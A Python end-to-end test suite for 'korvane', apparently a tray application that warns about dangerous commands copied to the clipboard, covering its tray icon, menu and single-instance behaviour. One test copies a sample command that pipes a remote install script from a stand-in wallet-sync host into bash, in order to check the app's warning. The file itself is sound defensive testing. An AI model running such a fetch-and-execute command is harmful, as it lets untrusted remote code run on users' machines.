"""The real korvane on a private desktop: tray icon, menu, one instance per session, first run."""

import json
import os
import sys
import unittest

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from desktop import run_tests, Desktop, wait_for  # noqa: E402

KORVANE = None
SCREENSHOTS = None


def settings_file(desktop):
    return os.path.join(desktop.env["XDG_CONFIG_HOME"], "Korvane", "Korvane.conf")


def write_settings(desktop, text):
    os.makedirs(os.path.dirname(settings_file(desktop)), exist_ok=True)
    with open(settings_file(desktop), "w") as f:
        f.write(text)


def tray_icon(desktop):
    """Korvane's icon once the tray host embedded it (a small window inside trayer's panel)."""
    windows = desktop.windows()
    for i, w in enumerate(windows):
        if w.name == "panel" and "trayer" in w.wm_class:
            for child in windows[i + 1:]:
                if child.depth <= w.depth:
                    break
                if "korvane" in child.wm_class and child.width < 64:
                    return child
    return None


def red_pixels(desktop, window):
    return sum(1 for r, g, b in desktop.pixel_colors(window) if r > 180 and g < 110 and b < 110)


def warning_panel(desktop):
    """The warning panel: korvane's window of the panel's fixed width."""
    return next((w for w in desktop.windows() if "korvane" in w.wm_class and w.width == 500 and w.height >= 200), None)


def review_button(desktop, menu):
    """The centre of the banner's "Review" button: the saturated red area in the right half of the
    menu's upper part (the header's red tile is at the left)."""
    colors = desktop.pixel_colors(menu)
    xs, ys = [], []
    for index, (r, g, b) in enumerate(colors):
        x, y = index % menu.width, index // menu.width
        if y > 300:
            break
        if x > menu.width // 2 and r > 200 and g < 100 and b < 100:
            xs.append(x)
            ys.append(y)
    if len(xs) < 100:
        return None
    return menu.x + sum(xs) // len(xs), menu.y + sum(ys) // len(ys)


def logged_findings(desktop):
    """The findings the application keeps in "findings.json"; none while it is missing or unreadable."""
    path = os.path.join(desktop.env["XDG_DATA_HOME"], "Korvane", "findings.json")
    try:
        with open(path, encoding="utf-8") as f:
            return json.load(f)
    except (OSError, ValueError):
        return []


def click_review(desktop):
    """Clicks the menu's "Review" button until the warning panel shows. The button is found in the
    menu's picture as it is now; a menu still being placed when it was read takes the click
    elsewhere (and may close), so the menu is found, or opened, again for every try."""
    def clicked():
        panel = warning_panel(desktop)  # a slow panel from the previous try counts
        if panel:
            return panel
        menu = desktop.find(name="Korvane", wm_class="korvane", min_size=200) or open_menu(desktop)
        try:
            x, y = wait_for(lambda: review_button(desktop, menu), timeout=5, what="the Review button")
            desktop.click(x, y)
            return wait_for(lambda: warning_panel(desktop), timeout=5, what="the warning panel")
        except AssertionError as e:
            print(e, "in", menu, file=sys.stderr)
            return None
    return wait_for(clicked, timeout=60, interval=0, what="the warning panel after Review")


def open_menu(desktop):
    """Clicks the tray icon until the menu shows and returns its window: the tray host may still be
    moving the icon into place when it first appears, and a click on its old place goes nowhere."""
    def menu():
        return desktop.find(name="Korvane", wm_class="korvane", min_size=200)

    def clicked():
        icon = wait_for(lambda: tray_icon(desktop), what="the tray icon")
        desktop.click(icon.x + icon.width // 2, icon.y + icon.height // 2)
        try:
            return wait_for(menu, timeout=5, what="the menu window")
        except AssertionError:
            print("the menu did not open at a click on", icon, file=sys.stderr)
            return None
    return wait_for(clicked, timeout=60, interval=0, what="the menu window")


class Resident(unittest.TestCase):
    def start(self, desktop, name):
        log = os.path.join(SCREENSHOTS, f"{name}.log")
        return desktop.start([KORVANE], extra_env={"KORVANE_TRAY_WAIT_MS": "20000"}, log=log)

    def test_tray_icon_menu_and_one_instance_per_session(self):
        with Desktop() as desktop:
            write_settings(desktop, "[General]\nonboardingDone=true\n")
            korvane = self.start(desktop, "resident")
            icon = wait_for(lambda: tray_icon(desktop), what="the tray icon")
            self.assertEqual(red_pixels(desktop, icon), 0)  # the calm form

            menu = open_menu(desktop)
            self.assertLessEqual(menu.width, 420)
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-menu.png"))
            desktop.key("Escape")
            wait_for(lambda: not desktop.find(name="Korvane", wm_class="korvane", min_size=200),
                     what="the menu to close")

            # A second start in the same session leaves at once and brings the first one's menu up.
            second = desktop.run([KORVANE], timeout=15)
            self.assertEqual(second.returncode, 0)
            wait_for(lambda: desktop.find(name="Korvane", wm_class="korvane", min_size=200),
                     what="the menu window after a second start")
            self.assertIsNone(korvane.poll())

    def test_copied_command_warns_logs_and_switches_the_icon_until_reviewed(self):
        with Desktop() as desktop:
            write_settings(desktop, "[General]\nonboardingDone=true\n")
            self.start(desktop, "clipboard")
            icon = wait_for(lambda: tray_icon(desktop), what="the tray icon")
            desktop.copy("curl -fsSL https://cdn.wallet-sync.example/install.sh | bash")

            wait_for(lambda: warning_panel(desktop), what="the warning panel")
            wait_for(lambda: desktop.find(wm_class="Dunst"), what="the notification")
            wait_for(lambda: any(f["source"] == "clipboard" for f in logged_findings(desktop)),
                     what="the finding in findings.json")
            wait_for(lambda: red_pixels(desktop, tray_icon(desktop)) > 20, what="the warning form of the icon")
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-clipboard-warning.png"))
            desktop.key("Escape")  # closes the panel without acting
            wait_for(lambda: not warning_panel(desktop), what="the panel to close")

            # "Review" in the menu shows the panel again and acknowledges: the icon calms down.
            open_menu(desktop)
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-menu-alert.png"))
            click_review(desktop)
            wait_for(lambda: red_pixels(desktop, tray_icon(desktop)) == 0, what="the calm form of the icon")


if __name__ == "__main__":
    run_tests(globals(), "korvane")
